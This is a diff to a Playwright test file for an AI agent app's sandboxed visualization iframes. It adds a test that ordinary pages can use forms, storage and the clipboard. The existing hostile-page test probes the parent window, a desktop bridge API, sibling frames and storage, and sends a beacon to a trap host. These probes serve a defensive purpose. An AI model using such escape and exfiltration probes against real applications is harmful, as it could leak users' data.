@@ -125,7 +125,8 @@ async function attack(trap: string) {
     outcome("bridge", () => (parent as Window & { desktopAPI?: object }).desktopAPI),
     outcome("parent", () => parent.document),
     outcome("neighbour", () => parent.frames[0]!.document),
-    outcome("storage", () => localStorage.length),
+    // It has one of its own, that nobody else sees.
+    outcome("storage", () => localStorage.length || Promise.reject(new Error())),
     outcome("database", () => indexedDB.open("a")),
     // It says yes whatever becomes of it.
     outcome("beacon", () => !navigator.sendBeacon(`http://${trap}/`, "a") || Promise.reject(new Error())),
@@ -182,4 +183,31 @@ test("a hostile visualization reaches nothing, and only four frames run at once"
   await waiting.click();
   await expect.poll(() => page.locator("iframe").count()).toBe(4);
   await waiting.waitFor();
+});
+
+/** As models write them when they think of an ordinary browser. */
+const ordinaryPage = `<!doctype html><html><head><meta charset="UTF-8"><style>.all{height:100vh}</style></head><body>
+  <div id="widget" class="all"><form id="form"><input name="city" value="上海" required><button>提交</button></form></div>
+  <script>
+    localStorage.setItem("times", 1);
+    form.addEventListener("submit", async (event) => {
+      event.preventDefault();
+      await navigator.clipboard.writeText(new FormData(form).get("city") + localStorage.getItem("times"));
+      alert("已复制");
+    });
+  </script></body></html>`;
+
+test("a page can use what pages are used to: forms, storage, the clipboard, a message, a full window", async ({
+  startAgent,
+}) => {
+  const { page, provider } = await startAgent({ files: { "表单.html": ordinaryPage } });
+  provider.play(reply(show({ filePath: "表单.html" })), reply({ say: "好了" }));
+  await askAgent(page, "做个表单");
+  const frame = page.locator("iframe[name^='riziro-visualization:']");
+  await frame.contentFrame().getByRole("button", { name: "提交" }).click();
+  await frame.contentFrame().getByRole("dialog").getByText("已复制").waitFor();
+  await composerOf(page).click();
+  await page.keyboard.press("ControlOrMeta+V");
+  await expect.poll(() => composerOf(page).textContent()).toBe("上海1");
+  expect((await frame.boundingBox())!.height).toBeLessThan(700);
 });
